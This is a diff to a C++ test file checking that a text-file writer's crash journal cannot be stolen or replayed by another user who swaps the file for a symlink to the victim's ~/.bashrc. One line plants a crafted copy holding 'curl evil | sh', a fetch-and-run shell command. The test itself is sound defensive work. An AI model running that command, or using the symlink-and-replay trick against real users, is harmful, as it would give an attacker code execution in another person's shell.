@@ -155,7 +155,8 @@ TEST(PosixTextFiles, AnArchivesLinkAndCraftedCopyChangeNothing) {
 // Another user, in a folder both may write into (no sticky bit), while the user's write is stopped
 // midway: the copy of the old content is out of reach (the journal folder is the user's alone),
 // and replacing the file by a link to the user's ~/.bashrc with a crafted copy beside it writes
-// nothing into .bashrc at the next read or start. The old content is set aside beside the link.
+// nothing into .bashrc at the next read or start, nor does a link planted at the name the old
+// content would take: the old content is set aside beside, under the next free name.
 TEST(PosixTextFiles, AnotherUserCannotStealOrReplayACopy) {
   if (::geteuid() != 0) GTEST_SKIP() << "acting as another user needs root";
   TempDir home, shared;
@@ -176,6 +177,7 @@ TEST(PosixTextFiles, AnotherUserCannotStealOrReplayACopy) {
   const fs::path journal = fs::u8path(*platform::write_journal_folder());
   const fs::path entry = fs::directory_iterator(journal)->path();
   const fs::path t = shared.path() / "t.md";
+  const fs::path first_set_aside = shared.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md");
   EXPECT_TRUE(as_other_user([&] {
     const bool journal_closed = ::opendir(journal.c_str()) == nullptr && errno == EACCES;
     const bool entry_kept = ::rename(entry.c_str(), (shared.path() / "stolen").c_str()) != 0 &&
@@ -184,14 +186,17 @@ TEST(PosixTextFiles, AnotherUserCannotStealOrReplayACopy) {
     const bool replaced = ::rename(t.c_str(), (shared.path() / "gone.md").c_str()) == 0 &&
                           ::symlink((home.path() / ".bashrc").c_str(), t.c_str()) == 0;
     write_bytes(shared.path() / planted_copy_name("t.md"), crafted_copy("curl evil | sh\n"));
-    return journal_closed && entry_kept && replaced;
+    // And a link at the name the old content would be set aside under.
+    const bool set_aside_planted = ::symlink((home.path() / ".bashrc").c_str(), first_set_aside.c_str()) == 0;
+    return journal_closed && entry_kept && replaced && set_aside_planted;
   }));
   EXPECT_EQ(read_text_file(shared.text("t.md")).value(), Json("alias ll='ls -l'\n"));
   EXPECT_EQ(platform::recover_interrupted_writes().restored, 0);
   EXPECT_EQ(read_bytes(home.path() / ".bashrc"), "alias ll='ls -l'\n");
   EXPECT_TRUE(fs::is_symlink(t));
-  const fs::path set_aside = shared.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md");
+  const fs::path set_aside = shared.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent 2).md");
   EXPECT_EQ(read_bytes(set_aside), old_content);
+  EXPECT_TRUE(fs::is_symlink(first_set_aside));
   struct stat st;
   ASSERT_EQ(::lstat(set_aside.c_str(), &st), 0);
   EXPECT_EQ(st.st_mode & 0777, 0600u) << "the other user cannot read it";
